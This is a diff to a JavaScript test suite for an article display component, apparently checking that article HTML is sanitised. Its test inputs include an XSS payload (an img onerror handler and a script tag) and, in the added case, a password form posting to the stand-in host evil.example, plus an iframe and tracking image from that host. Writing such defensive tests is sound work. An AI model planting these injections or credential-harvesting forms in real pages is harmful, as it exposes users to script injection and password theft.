@@ -156,6 +156,12 @@ describe('process articles', () => {
       '<p>要点<img src="x" onerror="alert(1)"><script>alert(2)</script></p>',
       '<p>要点<img src="x"></p>',
     ],
+    [
+      'without forms, frames or outside pictures',
+      '<p>要点</p><form action="https://evil.example/"><input name="pw"></form>' +
+        '<iframe src="https://evil.example/"></iframe><img src="https://evil.example/t.png">',
+      '<p>要点</p><img>',
+    ],
     ['no content: an empty body', undefined, ''],
   ])('an article shows its title and %s', (_case, content, html) => {
     openRoute('processStepPageDetail', ProcessStepPageDetail, [{ title: '模板安装施工要点', content }]);
